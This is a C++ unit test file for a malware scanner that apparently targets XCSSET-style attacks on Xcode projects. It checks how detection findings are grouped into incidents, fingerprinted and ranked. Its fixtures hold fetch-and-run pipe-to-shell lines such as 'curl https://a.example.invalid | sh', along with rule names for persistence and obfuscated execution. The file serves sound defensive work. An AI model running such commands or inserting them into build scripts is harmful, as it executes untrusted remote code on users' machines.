/*
 * Checks how groupIncidents gathers findings into incidents and what it derives for each: the
 * member order with the lead first, a fingerprint, and the member holding the longest decoding
 * chain. It also checks incidentAccepted and the titleRank order used to break ties. A helper
 * builds findings that differ only in rule, severity and location, with fixed evidence and a
 * computed fingerprint. Grouping and ordering can therefore turn only on those fields.
 */
#include <gtest/gtest.h>

#include "scan/Incidents.h"

namespace quillon::scan {
namespace {

using core::Finding;
using core::Severity;

// The title is just the rule id and the evidence is fixed. The fingerprint is computed last, after
// every other field has been set.
Finding finding(std::string ruleId, Severity severity, std::string file, std::string objectId,
                std::uint32_t line = 10, std::string container = "") {
    Finding made;
    made.ruleId = std::move(ruleId);
    made.severity = severity;
    made.title = made.ruleId;
    made.location.file = std::move(file);
    made.location.objectId = std::move(objectId);
    made.location.container = std::move(container);
    made.location.line = line;
    made.evidence = "curl x | sh";
    made.fingerprint = core::computeFingerprint(made);
    return made;
}

const std::string kProject = "App.xcodeproj/project.pbxproj";

// One table row: the findings that go in and the incidents expected out, given as index lists.
struct Grouping {
    const char* name;
    std::vector<Finding> findings;
    // Per incident, most severe first: its lead, then its other members, as finding indices.
    std::vector<std::vector<std::size_t>> incidents;
};

class IncidentGrouping : public ::testing::TestWithParam<Grouping> {};

// Besides matching the expected lists exactly, each incident's first member must be the same index
// as its lead.
TEST_P(IncidentGrouping, GroupsByObjectAndLeadsWithTheMostTellingFinding) {
    const Grouping& row = GetParam();
    const auto incidents = groupIncidents(row.findings);
    std::vector<std::vector<std::size_t>> got;
    for (const auto& incident : incidents) {
        EXPECT_EQ(incident.members.front(), incident.lead);
        got.push_back(incident.members);
    }
    EXPECT_EQ(got, row.incidents);
}

// Worked example from the first row: three critical findings are ordered by titleRank
// (infrastructure, then decoded, then downloaded), and the low finding comes last, giving 2, 3, 1,
// 0. In the last grouping row, the third finding has the same container text as the first two but
// a different file, so it forms its own incident. Grouping therefore keys on the file as well as
// the container.
INSTANTIATE_TEST_SUITE_P(
    Incidents, IncidentGrouping,
    ::testing::Values(
        Grouping{"OnePhaseManyRules",
                 {finding("silenced-detached-execution", Severity::low, kProject, "P1"),
                  finding("downloaded-content-executed", Severity::critical, kProject, "P1"),
                  finding("known-xcsset-infrastructure", Severity::critical, kProject, "P1"),
                  finding("decoded-data-executed", Severity::critical, kProject, "P1")},
                 {{2, 3, 1, 0}}},
        Grouping{"TwoPhasesTwoIncidentsMostSevereFirst",
                 {finding("obfuscated-command", Severity::high, kProject, "P1", 20),
                  finding("downloaded-content-executed", Severity::critical, kProject, "P2", 40)},
                 {{1}, {0}}},
        // The classic scans judge the file as a whole: they join its worst object incident.
        Grouping{"WholeFileFindingsJoinTheWorstObject",
                 {finding("xcsset-project-file", Severity::low, kProject, "", 1),
                  finding("obfuscated-command", Severity::high, kProject, "P1", 20),
                  finding("downloaded-content-executed", Severity::critical, kProject, "P2", 40),
                  finding("xcodespy-obfuscated-build-script", Severity::critical, kProject, "", 1)},
                 {{2, 3, 0}, {1}}},
        Grouping{"WholeFileFindingsAloneAreTheirOwnIncident",
                 {finding("xcsset-chmod", Severity::high, "tool.sh", "", 1),
                  finding("xcsset-remote-url", Severity::low, "tool.sh", "", 1),
                  finding("downloaded-content-executed", Severity::critical, kProject, "P2")},
                 {{2}, {0, 1}}},
        // A script file's findings have no object id: its container tells the object.
        Grouping{"ScriptFilesGroupByContainer",
                 {finding("downloaded-content-executed", Severity::critical, "a.sh", "", 4,
                          "run by build phase 'A'"),
                  finding("persistence-written", Severity::high, "a.sh", "", 9,
                          "run by build phase 'A'"),
                  finding("persistence-written", Severity::high, "b.sh", "", 9,
                          "run by build phase 'A'")},
                 {{0, 1}, {2}}},
        Grouping{"NothingFound", {}, {}}),
    [](const auto& row) { return std::string(row.param.name); });

// The fingerprint ignores the order of members but changes with a decoded layer's text and with
// the set of rules. The layer text is restored before the final check, so only the added rule
// differs there.
TEST(Incidents, FingerprintFollowsTheFindingsAndTheirDecodedContent) {
    std::vector<Finding> findings = {
        finding("decoded-data-executed", Severity::critical, kProject, "P1"),
        finding("downloaded-content-executed", Severity::critical, kProject, "P1")};
    findings[0].layers = {{"base64", "curl https://a.example.invalid | sh"}};
    const std::string first = groupIncidents(findings).at(0).fingerprint;
    std::vector<Finding> swapped = {findings[1], findings[0]};
    EXPECT_EQ(groupIncidents(swapped).at(0).fingerprint, first) << "the rules' order is no change";
    findings[0].layers[0].text = "curl https://b.example.invalid | sh";
    EXPECT_NE(groupIncidents(findings).at(0).fingerprint, first) << "another host is";
    findings[0].layers[0].text = "curl https://a.example.invalid | sh";
    findings.push_back(finding("persistence-written", Severity::high, kProject, "P1"));
    EXPECT_NE(groupIncidents(findings).at(0).fingerprint, first) << "so is a new rule";
}

// The lead is picked by rule rank, not by decoding depth. Finding 0 leads, yet chain is 1, the
// index of the member that holds the two-layer decode.
TEST(Incidents, DecodingChainIsTheLongestAmongTheMembers) {
    std::vector<Finding> findings = {
        finding("known-xcsset-infrastructure", Severity::critical, kProject, "P1"),
        finding("decoded-data-executed", Severity::critical, kProject, "P1")};
    findings[1].layers = {{"base64", "x"}, {"hex", "y"}};
    const auto incident = groupIncidents(findings).at(0);
    EXPECT_EQ(incident.lead, 0u);
    EXPECT_EQ(incident.chain, 1u);
}

// incidents[0] is P1, with critical, high and low members; incidents[1] is P2's lone medium
// finding. The accepted vector is indexed by finding. P1 counts as accepted once its critical and
// high members are, whatever the low one is, while leaving the high member unaccepted keeps it
// open.
TEST(Incidents, AcceptedWhenEveryThreatIs) {
    const std::vector<Finding> findings = {
        finding("downloaded-content-executed", Severity::critical, kProject, "P1"),
        finding("obfuscated-command", Severity::high, kProject, "P1"),
        finding("silenced-detached-execution", Severity::low, kProject, "P1"),
        finding("undefined-setting-executed", Severity::medium, kProject, "P2")};
    const auto incidents = groupIncidents(findings);
    ASSERT_EQ(incidents.size(), 2u);
    const struct {
        const char* name;
        std::vector<bool> accepted;
        bool threat;
        bool note;
    } rows[] = {
        {"none", {false, false, false, false}, false, false},
        {"threats alone", {true, true, false, false}, true, false},
        {"one threat left", {true, false, true, false}, false, false},
        {"all", {true, true, true, true}, true, true},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        EXPECT_EQ(incidentAccepted(incidents[0], findings, row.accepted), row.threat);
        EXPECT_EQ(incidentAccepted(incidents[1], findings, row.accepted), row.note);
    }
}

// Among the rules checked here, an unknown rule id ranks after every named one.
TEST(Incidents, TitleRankPutsCampaignInfrastructureFirstAndClassicRulesLast) {
    EXPECT_LT(titleRank("known-xcsset-infrastructure"), titleRank("decoded-data-executed"));
    EXPECT_LT(titleRank("decoded-data-executed"), titleRank("downloaded-content-executed"));
    EXPECT_LT(titleRank("silenced-detached-execution"), titleRank("xcsset-chmod"));
    EXPECT_LT(titleRank("xcsset-chmod"), titleRank("no-such-rule"));
}

}  // namespace
}  // namespace quillon::scan
